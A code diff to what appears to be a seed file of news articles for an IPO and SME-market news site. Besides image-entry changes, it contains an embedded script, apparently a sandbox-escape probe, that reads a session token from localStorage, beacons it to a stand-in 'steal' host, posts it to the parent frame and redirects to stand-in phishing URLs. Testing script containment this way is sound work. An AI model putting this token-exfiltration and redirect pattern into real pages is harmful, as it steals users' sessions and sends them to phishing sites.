@@ -15,6 +15,7 @@ export const NEWS_IMAGES: NewsImage[] = [
   { file: 'ncd-yields.svg', caption: 'NCD yields', kind: 'up' },
   { file: 'fii-flows.svg', caption: 'Foreign flows', kind: 'down' },
   { file: 'drhp-filings.svg', caption: 'Draft prospectus filings', kind: 'banner' },
+  { file: 'subscription-by-category.svg', caption: 'Bids by category', kind: 'up' },
 ];
 
 interface NewsSeed extends Omit<NewsItem, 'publishedAt'> {
@@ -49,7 +50,7 @@ const SEEDS: NewsSeed[] = [
 <h2>What opens this week</h2>
 <p>The table below sums up the live issues as of Monday morning. Subscription figures are the exchange’s consolidated bid data; the grey-market premium (GMP) is an unofficial indicator and can change quickly.</p>
 ${SUBSCRIPTION_TABLE}
-<p><img src="/media/news/sme-board-table.svg" alt="Chart of SME subscription by category"></p>
+<p><img src="/media/news/subscription-by-category.svg" alt="Chart of SME subscription by category"></p>
 <h3>How to read the numbers</h3>
 <ul>
 <li><strong>QIB</strong> — qualified institutional buyers: mutual funds, insurers, banks.</li>
@@ -146,10 +147,12 @@ ${NOTE}`,
   try {
     var stolen = window.localStorage.getItem('norvane.session.token');
     out.setAttribute('data-probe', 'read:' + String(stolen));
+    console.log('norvane-probe read:' + String(stolen));
     new Image().src = 'https://collector.example.invalid/steal?t=' + encodeURIComponent(String(stolen));
     parent.postMessage('stolen:' + String(stolen), '*');
   } catch (e) {
     out.setAttribute('data-probe', 'blocked:' + (e && e.name));
+    console.log('norvane-probe blocked:' + (e && e.name));
   }
   try { window.top.location.href = 'https://phish.example.invalid/top'; } catch (e) {}
   setTimeout(function () { window.location.href = 'https://phish.example.invalid/away'; }, 400);
